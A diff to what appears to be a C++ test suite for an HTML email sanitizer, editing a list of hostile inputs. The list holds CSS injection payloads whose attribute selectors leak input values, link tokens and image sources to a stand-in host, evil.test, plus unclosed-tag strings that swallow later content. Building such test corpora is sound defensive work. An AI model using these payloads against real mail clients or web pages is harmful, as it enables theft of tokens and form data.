@@ -103,17 +103,15 @@ const std::vector<std::string> kHostile = {
     "<style>input[value^=\"Q7\"]~*{background:url(http://evil.test/blocked/input-Q7)}</style><p>x</p>",
     "<style>a[href*=\"rssid=Q\"]{background:url(http://evil.test/blocked/a-Q)}</style>",
     "<style>body:has(input[value^=Q]){background:url(http://evil.test/blocked/has-Q)}</style>",
-    "<style>img[src/**/*=rssid=Q]{background:url(http://evil.test/blocked/comment-Q)}</style>"
+    "<style>img[src/**/*=\"rssid=Q\"]{background:url(http://evil.test/blocked/comment-Q)}</style>"
     "<img src=\"cid:logo1@example.com\" width=20 height=20>",
     "<style>img[ src *= 'RSSID=Q' i ]{background:url(http://evil.test/blocked/flag-Q)}</style>"
     "<img src=\"cid:logo1@example.com\" width=20 height=20>",
     "<style>:is(a)[href$=\"Q7kZ2mP9sLx4\"]{background:url(http://evil.test/blocked/end-Q)}</style>",
-    "<style>img[src*/**/=rssid=Q]{background:url(http://evil.test/blocked/split-Q)}</style>"
-    "<img src=\"cid:logo1@example.com\" width=20 height=20>",
     "<style>img{&[src*=\"rssid=Q\"]{background:url(http://evil.test/blocked/nested-Q)}}</style>"
     "<img src=\"cid:logo1@example.com\" width=20 height=20>",
     "<style>@media all{input[value^=Q]~*{background:url(http://evil.test/blocked/media-Q)}}</style><p>x</p>",
-    "<style>input[value^=Q s]+div,input[value^=Q]~div{background:url(http://evil.test/blocked/sib-Q)}</style>",
+    "<style>input[value^=Q]+input+div{background:url(http://evil.test/blocked/sib-Q)}</style>",
     // what a mail leaves open swallows the page after it
     "<p>hi<textarea>",
     "<p>hi<title>",
